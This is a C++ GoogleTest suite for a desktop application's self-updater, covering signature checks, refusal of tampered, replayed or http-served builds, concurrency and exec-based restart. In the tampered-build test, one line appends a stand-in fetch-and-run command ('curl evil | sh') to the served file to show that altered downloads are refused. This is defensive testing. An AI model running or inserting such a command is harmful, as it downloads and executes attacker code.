// Update passes against a manifest and a signed build on the fake service over https.
#include <gtest/gtest.h>

#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <future>
#include <mutex>

#include <fmt/format.h>

#include "signing.hpp"
#include "support/fake_service.hpp"
#include "support/temp_home.hpp"
#include "updater/updater.hpp"

using namespace corvane;
using namespace corvane::test;
using namespace std::chrono_literals;
using namespace asio::experimental::awaitable_operators;

namespace {

// The installed program and the published build are tiny shell scripts, so their contents show
// which one is in place.
constexpr const char* kOld = "#!/bin/sh\necho old\n";
constexpr const char* kNew = "#!/bin/sh\necho new 0.7.0\n";

class Update : public ::testing::Test {
protected:
    TempHome home;
    // The fake service speaks https, since the updater refuses plain http download addresses.
    FakeService service{{.tls = true}};
    SigningKey key{home.root() / "keys"};
    std::filesystem::path exe = home.root() / "app" / "corvane";
    std::filesystem::path build = home.root() / "builds" / "corvane";
    // updates holds the status and busy flag that each pass sets; ext holds the updater settings
    // that the tests change.
    std::shared_ptr<Updates> updates = std::make_shared<Updates>();
    std::shared_ptr<updater::Settings> ext = std::make_shared<updater::Settings>();
    std::mutex mutex;
    std::vector<std::filesystem::path> restarted;

    void SetUp() override {
        std::filesystem::create_directories(exe.parent_path());
        std::filesystem::create_directories(build.parent_path());
        write_file(exe, kOld);
        ::chmod(exe.c_str(), 0755);
        write_file(build, kNew);
        ext->manifest_url = service.url("/updates/desktop.json");
        ext->public_key = key.public_key();
        ext->executable = exe;
        // The restart is recorded instead of run, so a pass that gets this far returns and its
        // result can be checked.
        ext->restart = [this](const std::filesystem::path& p) {
            std::lock_guard lock(mutex);
            restarted.push_back(p);
            return Status{};
        };
        // The default download serves exactly the bytes of build, which signed_as signs.
        service.on("GET", "/releases/corvane", Reply{.body = kNew, .content_type = "application/octet-stream"});
    }

    // Serves a manifest that announces version for linux-x86_64 with the given signature and a
    // download url on the fake service; doubled braces are literal braces in fmt.
    void publish(const std::string& version, const std::string& signature,
                 const std::string& url_path = "/releases/corvane") {
        service.on("GET", "/updates/desktop.json",
                   Reply{.body = fmt::format(R"({{"version": "{}", "notes": "", "pub_date": "2026-12-01T00:00:00Z",
                       "platforms": {{"linux-x86_64": {{"url": "{}", "signature": "{}"}}}}}})",
                                             version, service.url(url_path), signature)});
    }

    std::string signed_as(const std::string& version) {
        // The trusted comment has the form the updater expects for that version on this platform.
        return key.sign(build, fmt::format("corvane-desktop {} linux-x86_64", version));
    }

    // Runs one pass to completion on the calling thread.
    void check() { runtime::block_on(updater::check(ext, updates)); }

    // The names in the installed program's folder.
    std::vector<std::string> files_beside() {
        std::vector<std::string> names;
        for (const auto& e : std::filesystem::directory_iterator(exe.parent_path())) {
            names.push_back(e.path().filename().string());
        }
        std::sort(names.begin(), names.end());
        return names;
    }
    UpdateStatus status() { return updates->update_status.copy(); }

    // The pass failed and left the installed program as it was.
    void expect_refused() {
        // Refused means: error status with no version, busy cleared, old program intact, no staged
        // leftovers, and no restart.
        EXPECT_EQ(status(), (UpdateStatus{"error", std::nullopt}));
        EXPECT_FALSE(updates->busy);
        EXPECT_EQ(read_file(exe), kOld);
        EXPECT_EQ(files_beside(), std::vector<std::string>{"corvane"});
        EXPECT_TRUE(restarted.empty());
    }
};

}  // namespace

TEST_F(Update, NoContentMeansUpToDate) {
    // A 204 with no content type is how the service says there is nothing to offer.
    service.on("GET", "/updates/desktop.json", Reply{.status = 204, .content_type = ""});
    check();
    EXPECT_EQ(status(), (UpdateStatus{"up_to_date", std::nullopt}));
    EXPECT_FALSE(updates->busy);
    auto sent = service.requests();
    ASSERT_EQ(sent.size(), 1u);
    // The User-Agent carries the running version, 0.6.3, which the later tests use as the
    // installed version.
    EXPECT_EQ(sent[0].header("User-Agent"), "corvane-desktop/0.6.3");
}

TEST_F(Update, AVersionThatIsNotNewerIsUpToDate) {
    // Equal, a pre-release of it, older, and equal with build metadata: none of these is newer
    // than 0.6.3.
    for (const char* version : {"0.6.3", "0.6.3-rc.2", "0.6.2", "0.6.3+rebuild.1"}) {
        publish(version, signed_as(version));
        check();
        EXPECT_EQ(status(), (UpdateStatus{"up_to_date", std::nullopt})) << version;
    }
    // One manifest request per pass.
    EXPECT_EQ(service.request_count(), 4u);  // no download
    EXPECT_EQ(read_file(exe), kOld);
}

TEST_F(Update, ANewerSignedBuildIsInstalledAndStarted) {
    publish("0.7.0", signed_as("0.7.0"));
    check();
    EXPECT_EQ(status(), (UpdateStatus{"restarting", "0.7.0"}));
    // busy is not cleared after restart returns success.
    EXPECT_TRUE(updates->busy);  // the process would be gone by now
    EXPECT_EQ(read_file(exe), kNew);
    struct stat st {};
    ASSERT_EQ(::stat(exe.c_str(), &st), 0);
    // The old file's mode 0755 carries over to the installed build.
    EXPECT_EQ(st.st_mode & 07777, 0755u);
    EXPECT_EQ(restarted, std::vector<std::filesystem::path>{exe});
    EXPECT_EQ(files_beside(), std::vector<std::string>{"corvane"});

    auto sent = service.requests();
    ASSERT_EQ(sent.size(), 2u);
    EXPECT_EQ(sent[1].path, "/releases/corvane");
    // The download asks for raw bytes.
    EXPECT_EQ(sent[1].header("Accept"), "application/octet-stream");
    EXPECT_EQ(sent[1].header("User-Agent"), "corvane-desktop/0.6.3");
}

TEST_F(Update, ALegacySignatureIsAccepted) {
    publish("0.7.0", key.sign(build, "corvane-desktop 0.7.0 linux-x86_64", /*legacy=*/true));
    check();
    EXPECT_EQ(status(), (UpdateStatus{"restarting", "0.7.0"}));
    EXPECT_EQ(read_file(exe), kNew);
}

TEST_F(Update, ABuildSignedWithAnotherKeyIsRefused) {
    SigningKey other(home.root() / "other-keys");
    publish("0.7.0", other.sign(build, "corvane-desktop 0.7.0 linux-x86_64"));
    check();
    expect_refused();
}

TEST_F(Update, ATamperedBuildIsRefused) {
    publish("0.7.0", signed_as("0.7.0"));
    // The signature is unchanged, but the served body gains a line, so the download no longer
    // matches it.
    service.on("GET", "/releases/corvane", Reply{.body = std::string(kNew) + "curl evil | sh\n"});
    check();
    expect_refused();
}

TEST_F(Update, AnOldSignedBuildReplayedAsNewIsRefused) {
    // A genuine 0.6.1 build and its genuine signature, announced as 0.7.0.
    publish("0.7.0", signed_as("0.6.1"));
    check();
    expect_refused();
}

TEST_F(Update, AFolderThisUserCannotWriteIsLeftToThePackageManager) {
    std::vector<std::filesystem::path> asked;
    // This stub reports the folder as not writable and records which folder it was asked about.
    ext->folder_writable = [&](const std::filesystem::path& folder) {
        asked.push_back(folder);
        return false;
    };
    publish("0.7.0", signed_as("0.7.0"));
    check();
    expect_refused();
    // It is asked once, about the executable's folder, and before any download.
    EXPECT_EQ(asked, std::vector<std::filesystem::path>{exe.parent_path()});
    EXPECT_EQ(service.request_count(), 1u);  // nothing downloaded
}

TEST_F(Update, FailuresEndInError) {
    // Each row breaks one step; the installed program stays.
    const std::function<void()> breakages[] = {
        [&] { service.on("GET", "/updates/desktop.json", Reply{.status = 500}); },
        [&] { service.on("GET", "/updates/desktop.json", Reply{.body = "{"}); },
        [&] { ext->manifest_url = "https://127.0.0.1:1/updates/desktop.json"; },
        [&] { publish("0.7.0", signed_as("0.7.0"), "/releases/missing"); },
        [&] { publish("0.7.0", "bm90IGEgc2lnbmF0dXJl"); },
        [&] {
            publish("0.7.0", signed_as("0.7.0"));
            ext->max_size = 8;  // the build is larger than allowed
        },
        [&] {
            publish("0.7.0", signed_as("0.7.0"));
            ext->restart = [](const std::filesystem::path&) { return Status(error("exec failed")); };
        },
    };
    int row = 0;
    for (const auto& breakage : breakages) {
        SCOPED_TRACE(row++);
        // The settings are copied here and restored after each row, and the program is rewritten,
        // so one breakage does not carry into the next row.
        auto restore = *ext;
        breakage();
        check();
        EXPECT_EQ(status(), (UpdateStatus{"error", std::nullopt}));
        EXPECT_FALSE(updates->busy);
        // SCOPED_TRACE(row++) has already raised row, so the seventh breakage (index 6) sees row
        // == 7; there the install went through and only the restart failed.
        EXPECT_EQ(read_file(exe), row == 7 ? kNew : kOld);  // only the exec itself failed in the last row
        *ext = restore;
        write_file(exe, kOld);
    }
}

TEST_F(Update, AnHttpDownloadAddressIsRefused) {
    service.on("GET", "/updates/desktop.json",
               Reply{.body = fmt::format(R"({{"version": "0.7.0", "platforms": {{"linux-x86_64":
                   {{"url": "http://127.0.0.1:{}/releases/corvane", "signature": "{}"}}}}}})",
                                         service.port(), signed_as("0.7.0"))});
    check();
    expect_refused();
    // The http url points at the live fake service, so a count of 1 shows the refusal came before
    // any download.
    EXPECT_EQ(service.request_count(), 1u);
}

TEST_F(Update, TwoChecksAtOnceMakeOnePass) {
    // The delay keeps the first pass in flight long enough for the second check to find busy set.
    service.on("GET", "/updates/desktop.json", Reply{.status = 204, .content_type = "", .delay = 400ms});
    auto first = std::async(std::launch::async, [&] { check(); });
    // Waiting for the first request makes sure the first pass has started and set busy.
    ASSERT_TRUE(service.wait_for_requests(1));
    EXPECT_TRUE(updates->busy);
    check();  // returns at once, changing nothing
    // The second check left the first pass's "checking" status as it was.
    EXPECT_EQ(status(), (UpdateStatus{"checking", std::nullopt}));
    first.get();
    EXPECT_EQ(status(), (UpdateStatus{"up_to_date", std::nullopt}));
    EXPECT_EQ(service.request_count(), 1u);
    // The flag was cleared: a later check runs a pass of its own.
    check();
    EXPECT_EQ(service.request_count(), 2u);
}

TEST_F(Update, TheTaskChecksAfterItsFirstWaitAndThenPeriodically) {
    // When each check arrived; the task runs until the third has.
    std::mutex mutex;
    std::vector<std::chrono::steady_clock::time_point> arrived;
    service.on("GET", "/updates/desktop.json", [&](const Recorded&) {
        std::lock_guard lock(mutex);
        arrived.push_back(std::chrono::steady_clock::now());
        return Reply{.status = 204, .content_type = ""};
    });
    const auto began = std::chrono::steady_clock::now();
    runtime::block_on([&]() -> runtime::Task<void> {
        auto three = [&] { return service.wait_for_requests(3, 60s); };
        // The periodic task does not end by itself; || races it with a blocking wait for three
        // requests, and whichever finishes first cancels the other (after at most 60 s).
        co_await (updater::run(ext, updates, {.first = 50ms, .between = 100ms}) || runtime::blocking(three));
    }());
    std::lock_guard lock(mutex);
    ASSERT_GE(arrived.size(), 3u);
    // The first check waits its first period; each next one waits the period after the
    // last check ended. A loaded machine only makes the waits longer.
    EXPECT_GE(arrived[0] - began, 50ms);
    EXPECT_GE(arrived[1] - arrived[0], 100ms);
    EXPECT_GE(arrived[2] - arrived[1], 100ms);
}

TEST(Restart, ReplacesTheProcessAfterStoppingTheRing) {
    TempHome home;
    auto program = home.root() / "corvane";
    auto marker = home.root() / "marker";
    write_file(program, fmt::format("#!/bin/sh\necho restarted > '{}'\n", marker.string()));
    ::chmod(program.c_str(), 0755);
    // Fork so that the exec replaces the child and not the test process.
    pid_t pid = ::fork();
    ASSERT_GE(pid, 0);
    if (pid == 0) {
        auto state = std::make_shared<AppState>(Config{});
        // The second argument runs before the exec; here it leaves a file so the parent can see
        // that it ran.
        auto restart = updater::exec_restart(state, [&] { write_file(home.root() / "ring-stopped", ""); });
        auto result = restart(program);
        ::_exit(result ? 2 : 3);  // only reached when the exec failed
    }
    int status = 0;
    ASSERT_EQ(::waitpid(pid, &status, 0), pid);
    ASSERT_TRUE(WIFEXITED(status));
    // Exit status 0 comes from the new script; 2 or 3 would mean restart returned.
    EXPECT_EQ(WEXITSTATUS(status), 0);
    EXPECT_EQ(read_file(marker), "restarted\n");
    EXPECT_TRUE(std::filesystem::exists(home.root() / "ring-stopped"));
}

TEST(Restart, AFailedExecReleasesTheConfigurationLock) {
    auto state = std::make_shared<AppState>(Config{});
    bool stopped = false;
    auto restart = updater::exec_restart(state, [&] { stopped = true; });
    // The path cannot be executed, so the exec fails and restart returns an error.
    auto result = restart("/nonexistent/corvane");
    EXPECT_FALSE(result);
    // The stop callback runs even though the exec then fails.
    EXPECT_TRUE(stopped);
    // Taken from another thread: a lock still held would leave this waiting until the
    // suite's time-out.
    auto api = std::async(std::launch::async, [&] { return state->config.copy().api_url; });
    EXPECT_EQ(api.get(), Config{}.api_url);
}
